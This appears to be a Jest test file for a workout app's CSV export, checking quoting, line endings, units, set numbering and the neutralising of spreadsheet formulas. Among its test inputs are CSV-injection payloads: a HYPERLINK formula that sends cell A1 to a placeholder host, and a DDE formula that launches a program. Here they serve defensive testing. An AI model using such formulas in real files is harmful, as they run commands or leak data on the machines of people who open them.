import { readFileSync } from 'node:fs';
import { join } from 'node:path';

import {
  csvField,
  exportFileName,
  exportRows,
  newNumbering,
  textCell,
  workoutsCsv,
  type CsvRow,
  type ExportSet,
} from './workoutsCsv';

const BOM = '\uFEFF';
const HEADER = 'Date,Workout,Exercise,Set,Reps,Weight,Unit,Time (s),Distance (km),Complete\r\n';

describe('workoutsCsv', () => {
  it('writes the expected file: the mark, quoting, formulas made text, empty fields for nulls, CRLF after every line', () => {
    const curl = 'Curl, 21s "strict"';
    const first = { date: '2026-12-20T07:30:00+01:00', workout: 'arms', unit: 'KG', time: '0', distance: '0' };
    const rows: CsvRow[] = [
      { ...first, exercise: curl, set: 1, reps: '12', weight: '20', complete: true },
      { ...first, exercise: curl, set: 2, reps: 10, weight: 22.5, complete: false },
      { ...first, exercise: 'Dips', set: 1, reps: '15', weight: null, time: null, complete: null },
      {
        date: '2026-12-22T18:05:00-05:00',
        workout: 'legs',
        exercise: 'Back squat',
        set: 1,
        reps: '5',
        weight: '225',
        unit: 'LBS',
        time: '90',
        distance: '0',
        complete: true,
      },
      {
        date: '2026-12-22T18:05:00-05:00',
        workout: 'legs',
        exercise: 'Prensa à máquina',
        set: 1,
        reps: '12',
        weight: '140',
        unit: 'KG',
        time: '0',
        distance: '0',
        complete: true,
      },
      {
        date: '2026-12-22T18:05:00-05:00',
        workout: 'legs',
        exercise: '=HYPERLINK("http://example.test/?"&A1,"Squat")',
        set: 1,
        reps: '-2+3',
        weight: 60,
        unit: '@KG',
        time: '+30',
        distance: '0.4',
        complete: false,
      },
    ];
    const expected = readFileSync(join(__dirname, '__fixtures__', 'workouts.csv'), 'utf8');
    expect(workoutsCsv(rows)).toBe(expected);
  });

  it('starts with the UTF-8 byte-order mark, then the header with the units of time and distance', () => {
    const bytes = Buffer.from(workoutsCsv([]), 'utf8');
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(bytes.subarray(3).toString('utf8')).toBe(HEADER);
  });

  it.each([
    ['=1+1', "'=1+1"],
    ['+1', "'+1"],
    ['-Dips', "'-Dips"],
    ['-5', "'-5"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', "'\r=1+1"],
    ['\0=1+1', "'\0=1+1"],
    ["=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
    // Only the first character counts; an apostrophe already there is text as it is.
    ['Curl =1+1', 'Curl =1+1'],
    [' =1+1', ' =1+1'],
    ["'=1+1", "'=1+1"],
    ['Ab-roll', 'Ab-roll'],
    ['', ''],
  ])('textCell(%j) = %j', (value, cell) => {
    expect(textCell(value)).toBe(cell);
  });

  it('makes text of a formula in every cell from stored data, and quotes it when it needs quotes', () => {
    const formula = '=1+1';
    const row: CsvRow = {
      date: '2026-12-20T07:30:00+01:00',
      workout: formula,
      exercise: formula,
      set: 1,
      reps: formula,
      weight: formula,
      unit: formula,
      time: formula,
      distance: formula,
      complete: true,
    };
    expect(workoutsCsv([row])).toBe(
      `${BOM}${HEADER}2026-12-20T07:30:00+01:00,${Array(2).fill("'=1+1").join(',')},1,${Array(5).fill("'=1+1").join(',')},true\r\n`,
    );
    // A carriage return that leads a field is made text and still quoted, so it does not end the record.
    expect(
      workoutsCsv([{ ...row, exercise: '\r=1' }])
        .split('\r\n')[1]
        .split(',')[2],
    ).toBe(`"'\r=1"`);
  });

  it('writes numbers handed over as numbers, negative ones too, without the mark', () => {
    const row: CsvRow = {
      date: 'd',
      workout: 'w',
      exercise: 'x',
      set: 1,
      reps: 10,
      weight: -2.5,
      unit: 'kg',
      time: 0,
      distance: 1.5,
      complete: null,
    };
    expect(workoutsCsv([row])).toBe(`${BOM}${HEADER}d,w,x,1,10,-2.5,kg,0,1.5,\r\n`);
  });

  it('writes the header alone when there are no rows', () => {
    expect(workoutsCsv([])).toBe(`${BOM}${HEADER}`);
  });

  it.each([
    ['plain', 'plain'],
    ['', ''],
    ['  spaced  ', '  spaced  '],
    ['a,b', '"a,b"'],
    ['say "hi"', '"say ""hi"""'],
    ['"', '""""'],
    ['two\nlines', '"two\nlines"'],
    ['two\r\nlines', '"two\r\nlines"'],
    ['carriage\rreturn', '"carriage\rreturn"'],
    ['semi;colon', 'semi;colon'],
  ])('csvField(%j) = %j', (value, field) => {
    expect(csvField(value)).toBe(field);
  });

  it('quotes a line break inside a field, so the break does not end the record', () => {
    const row: CsvRow = {
      date: 'd',
      workout: 'w',
      exercise: 'x',
      set: 1,
      reps: '1\n2',
      weight: null,
      unit: 'kg',
      time: null,
      distance: null,
      complete: null,
    };
    expect(workoutsCsv([row])).toBe(`${BOM}${HEADER}d,w,x,1,"1\n2",,kg,,,\r\n`);
  });
});

const DAY = 86400;
const BASE = 1798000000;

type SetSeed = {
  id: string;
  workout: string;
  date?: number;
  exercise: string;
  unit?: string | null;
  name?: string | null;
};

function stored({ id, workout, date = BASE, exercise, unit = 'KG', name }: SetSeed): ExportSet {
  return {
    id,
    done_at: date,
    workout_id: workout,
    bodyArea: `area of ${workout}`,
    exercise_id: exercise,
    name: name === undefined ? `name of ${exercise}` : name,
    // The id as the reps value, so a test can tell the sets apart in the rows.
    reps: id,
    weight: '20',
    time: null,
    distance: '0',
    complete: true,
    unitOfWeight: unit,
  };
}

describe('exportRows', () => {
  it('numbers sets per exercise in the order they come, across pages', () => {
    const numbering = newNumbering();
    const first = exportRows(
      [
        stored({ id: 'r1', workout: 'early', exercise: 'E1' }),
        stored({ id: 'r2', workout: 'early', exercise: 'E1' }),
        stored({ id: 'r3', workout: 'early', exercise: 'E2' }),
      ],
      'kg',
      numbering,
    );
    const second = exportRows(
      [
        stored({ id: 'r4', workout: 'late', date: BASE + 2 * DAY, exercise: 'L1' }),
        stored({ id: 'r5', workout: 'late', exercise: 'L1' }),
      ],
      'kg',
      numbering,
    );
    expect([...first, ...second].map((r) => [r.exercise, r.set, r.reps, r.workout])).toEqual([
      ['name of E1', 1, 'r1', 'area of early'],
      ['name of E1', 2, 'r2', 'area of early'],
      ['name of E2', 1, 'r3', 'area of early'],
      ['name of L1', 1, 'r4', 'area of late'],
      ['name of L1', 2, 'r5', 'area of late'],
    ]);
  });

  it.each([
    ['a set keeps its own unit', 'LBS', 'KG', 'LBS'],
    ['a set without one takes the account unit', null, 'LBS', 'LBS'],
    ['an empty unit takes the account unit', '', 'LBS', 'LBS'],
    ['without either, the unit is "kg"', null, undefined, 'kg'],
    ['with an empty account unit, the unit is "kg"', null, '', 'kg'],
  ])('%s', (_case, unit, userUnit, expected) => {
    const [row] = exportRows([stored({ id: 'u', workout: 'w', exercise: 'e', unit })], userUnit);
    expect(row.unit).toBe(expected);
  });

  it('dates each row in ISO 8601 with the device offset, naming the workout instant', () => {
    const [row] = exportRows([stored({ id: 'd', workout: 'w', exercise: 'e', date: BASE })]);
    expect(row.date).toMatch(/^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d[+-]\d\d:\d\d$/);
    expect(Date.parse(row.date) / 1000).toBe(BASE);
  });

  it('keeps values as stored and writes an empty exercise name for none', () => {
    const [row] = exportRows([stored({ id: 'v', workout: 'w', exercise: 'e', name: null })]);
    expect(row).toMatchObject({ exercise: '', reps: 'v', weight: '20', time: null, distance: '0', complete: true });
  });
});

describe('exportFileName', () => {
  it.each([
    [new Date(2026, 11, 5, 0, 0, 1), 'vantrel-workouts-2026-12-05.csv'],
    [new Date(2026, 0, 31, 23, 59, 59), 'vantrel-workouts-2026-01-31.csv'],
  ])('%s gives %s (the local calendar day)', (now, name) => {
    expect(exportFileName(now)).toBe(name);
  });
});
